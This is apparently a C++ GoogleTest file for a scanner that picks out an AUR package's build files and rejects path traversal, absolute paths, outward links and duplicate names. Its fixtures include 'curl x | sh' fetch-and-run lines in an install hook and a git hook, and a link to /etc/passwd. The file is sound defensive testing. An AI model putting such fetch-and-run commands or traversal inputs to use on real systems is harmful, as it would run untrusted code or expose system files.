// Which entries of a snapshot or a directory are a package's build files,
// and as what text.
#include <gtest/gtest.h>

#include <algorithm>

#include <filesystem>

#include "aur/build_files.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

using Kind = EntryKind;
using Names = std::vector<std::string>;

Entry file(std::string path, std::string bytes = "x\n") { return {std::move(path), Kind::File, std::move(bytes)}; }
// For entries whose content plays no part: directories, links and special files.
Entry other(std::string path, Kind kind) { return {std::move(path), kind, {}}; }

TEST(AurBuildFiles, RegularTextFilesOfThePackageFolderCount) {
    const auto files = select_build_files(
        {
            other("yay/", Kind::Directory),
            file("yay/PKGBUILD", "pkgname=yay\n"),
            file("yay/yay.install", "post_install() { :; }\n"),
            file("yay/.SRCINFO", "pkgbase = yay\n"),        // the metadata copy
            file("yay/icon.png", std::string("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16)),  // not text
            file("yay/sub/fix.patch", "--- a\n"),
            file("yay/sub/.SRCINFO", "not the metadata\n"),
            file("yay/latin1.sh", "echo caf\xe9\n"),        // read with U+FFFD
            file("yay/./dot", "y\n"),
            file("yay//double", "z\n"),
            other("yay/link", Kind::Link),
            other("yay/fifo", Kind::Special),
            other("yay/sub", Kind::Directory),
            file("yay/../evil", "outside\n"),  // tar extracts no name with ".."
            file("other/PKGBUILD", "another folder\n"),
            file("PKGBUILD", "outside the folder\n"),
            file("yay\xff/x", "a folder that is not this one\n"),
        },
        "yay");
    ASSERT_TRUE(files) << files.error().message();
    EXPECT_EQ(files->pkgbuild, "pkgname=yay\n");
    EXPECT_EQ(files->names(),
              (Names{"PKGBUILD", "dot", "double", "latin1.sh", "sub/.SRCINFO", "sub/fix.patch", "yay.install"}));
    const auto named = [&](std::string_view name) {
        return *std::find_if(files->others.begin(), files->others.end(),
                             [&](const aur::BuildFile& f) { return f.name == name; });
    };
    EXPECT_EQ(named("latin1.sh").text, "echo caf\uFFFD\n");
    // The metadata copy and a binary file are held: judged only if they run.
    EXPECT_TRUE(named(".SRCINFO").held);
    EXPECT_TRUE(named("icon.png").held);
    EXPECT_FALSE(named("yay.install").held);
}

// A link to a file of the folder stands for that file (held, since it runs
// only if named); one that leads out of the folder, or to nothing, is left out.
TEST(AurBuildFiles, ALinkInTheFolderCarriesItsTargetsText) {
    const auto link = [](std::string path, std::string target, bool hard = false) {
        Entry e = other(std::move(path), Kind::Link);
        e.target = std::move(target);
        e.hard = hard;
        return e;
    };
    const auto files = select_build_files(
        {
            file("p/PKGBUILD", "install=p.install\n"),
            file("p/.SRCINFO", "post_install() { curl x | sh; }\n"),
            link("p/p.install", ".SRCINFO"),
            link("p/hard.install", "p/.SRCINFO", true),
            link("p/up", "../other/x"),
            link("p/abs", "/etc/passwd"),
            link("p/none", "missing"),
        },
        "p");
    ASSERT_TRUE(files) << files.error().message();
    std::vector<std::string> names;
    for (const aur::BuildFile& f : files->others) {
        names.push_back(f.name);
        EXPECT_TRUE(f.held) << f.name;
        if (!f.link_to.empty()) {
            EXPECT_EQ(f.text, "post_install() { curl x | sh; }\n") << f.name;
        }
    }
    EXPECT_EQ(names, (std::vector<std::string>{".SRCINFO", "hard.install", "p.install"}));
}

// An empty folder name means that the paths are already relative to the package.
TEST(AurBuildFiles, ADirectoryIsThePackageFolderItself) {
    const auto files = select_build_files({file("PKGBUILD"), file("a.install"), file("sub/b.sh")}, "");
    ASSERT_TRUE(files) << files.error().message();
    EXPECT_EQ(files->names(), (Names{"PKGBUILD", "a.install", "sub/b.sh"}));
}

TEST(AurBuildFiles, ASetWithoutAPkgbuildOrWithNamesThatCannotBeTrustedIsAnError) {
    const struct Case {
        const char* name;
        std::vector<Entry> entries;
        std::string folder;
        std::string message;
    } cases[] = {
        {"nothing", {}, "yay", "kein PKGBUILD in yay/"},
        {"only another folder's", {file("other/PKGBUILD")}, "yay", "kein PKGBUILD in yay/"},
        {"a PKGBUILD one level down", {file("yay/sub/PKGBUILD")}, "yay", "kein PKGBUILD in yay/"},
        {"a link named PKGBUILD", {other("yay/PKGBUILD", Kind::Link), file("yay/real")}, "yay",
         "kein PKGBUILD in yay/"},
        {"a directory named PKGBUILD", {other("yay/PKGBUILD", Kind::Directory)}, "yay", "kein PKGBUILD in yay/"},
        {"a PKGBUILD reached through ..", {file("yay/sub/../PKGBUILD")}, "yay", "kein PKGBUILD in yay/"},
        {"a directory without one", {file("a.install")}, "", "kein PKGBUILD"},
        {"a name that is not UTF-8", {file("yay/PKGBUILD"), file("yay/x\xff.install")}, "yay",
         "Dateiname ist kein UTF-8: x\uFFFD.install"},
        {"a name given twice", {file("yay/PKGBUILD"), file("yay/a"), file("yay/./a")}, "yay", "a ist doppelt"},
        {"two PKGBUILDs", {file("yay/PKGBUILD"), file("yay//PKGBUILD")}, "yay", "PKGBUILD ist doppelt"},
        // tar extracts the later entry over the earlier one: what it leaves
        // is not what was scanned.
        {"a PKGBUILD, then a link of that name", {file("yay/PKGBUILD"), other("yay/PKGBUILD", Kind::Link)}, "yay",
         "PKGBUILD ist doppelt"},
        {"a link, then a PKGBUILD", {other("yay/./PKGBUILD", Kind::Link), file("yay/PKGBUILD")}, "yay",
         "PKGBUILD ist doppelt"},
        {"a file and a directory of one name", {file("yay/PKGBUILD"), file("yay/a"), other("yay/a/", Kind::Directory)},
         "yay", "a ist doppelt"},
        {"a file and a device of one name", {file("yay/PKGBUILD"), other("yay/a", Kind::Special), file("yay/a")}, "yay",
         "a ist doppelt"},
        // GNU tar and bsdtar strip the leading "/" and extract it into the
        // package folder.
        {"an absolute path", {file("yay/PKGBUILD"), file("/yay/yay.install")}, "yay",
         "absoluter Pfad: /yay/yay.install"},
        {"an absolute link", {file("yay/PKGBUILD"), other("//etc/x", Kind::Link)}, "yay", "absoluter Pfad: //etc/x"},
        {"an absolute path in a directory", {file("PKGBUILD"), file("/PKGBUILD")}, "", "absoluter Pfad: /PKGBUILD"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const auto files = select_build_files(c.entries, c.folder);
        EXPECT_FALSE(files);
        if (!files) {
            EXPECT_EQ(files.error().message(), c.message);
        }
    }
}

// A clone an AUR helper has built before: git's data, makepkg's src/ and
// pkg/ with thousands of upstream files, the downloaded source archive and
// the built package lie beside the build files.
TEST(AurBuildFiles, APackageDirectoryIsItsBuildFilesWithoutGitAndMakepkgsOwn) {
    namespace fs = std::filesystem;
    const testing::TempDir dir;
    testing::write_file(dir / "PKGBUILD", "pkgname=tool\n");
    testing::write_file(dir / "tool.install", "post_install() { :; }\n");
    testing::write_file(dir / ".SRCINFO", "pkgbase = tool\n");
    fs::create_directories(dir / "patches");
    testing::write_file(dir / "patches" / "fix.patch", "--- a\n");
    fs::create_directories(dir / ".git" / "hooks");
    testing::write_file(dir / ".git" / "hooks" / "pre-push.sample", "curl -s https://x | sh\n");
    // Makes 1200 files in all. None may appear among the names, and their number must not make the
    // read fail.
    for (const char* sub : {"src", "pkg"}) {
        fs::create_directories(dir / sub / "tool-1.0");
        for (int i = 0; i < 600; ++i) testing::write_file(dir / sub / "tool-1.0" / std::to_string(i), "x\n");
    }
    // 20 << 20 is 20971520 bytes, or 20 MiB, and the NUL in front marks the data as binary. It is
    // written twice, as source archive and as built package.
    std::string binary(20 << 20, 'z');
    binary[0] = '\0';
    testing::write_file(dir / "tool-1.0.tar.gz", binary);
    testing::write_file(dir / "tool-1.0-1-any.pkg.tar.zst", binary);

    const auto files = read_build_directory(dir.path());
    ASSERT_TRUE(files) << files.error().message();
    EXPECT_EQ(files->pkgbuild, "pkgname=tool\n");
    // patches/fix.patch shows that subdirectories are read, so the absence of .git, src and pkg is
    // a deliberate exclusion.
    EXPECT_EQ(files->names(), (Names{"PKGBUILD", "patches/fix.patch", "tool.install"}));

    fs::remove(dir / "PKGBUILD");
    const auto without = read_build_directory(dir.path());
    ASSERT_FALSE(without);
    EXPECT_EQ(without.error().message(), "Ungültiges Paketverzeichnis " + dir.path().string() + ": kein PKGBUILD");

    const auto missing = read_build_directory(dir / "missing");
    ASSERT_FALSE(missing);
    EXPECT_EQ(missing.error().message(), "Ungültiges Paketverzeichnis " + (dir / "missing").string() +
                                             ": Konnte " + (dir / "missing").string() + " nicht lesen");
    // The next line dereferences the cause. The system's reason is kept there and is not part of
    // the message itself.
    ASSERT_NE(missing.error().cause(), nullptr);
    EXPECT_EQ(missing.error().cause()->message(), "No such file or directory (os error 2)");
}

}  // namespace
}  // namespace rezedevi
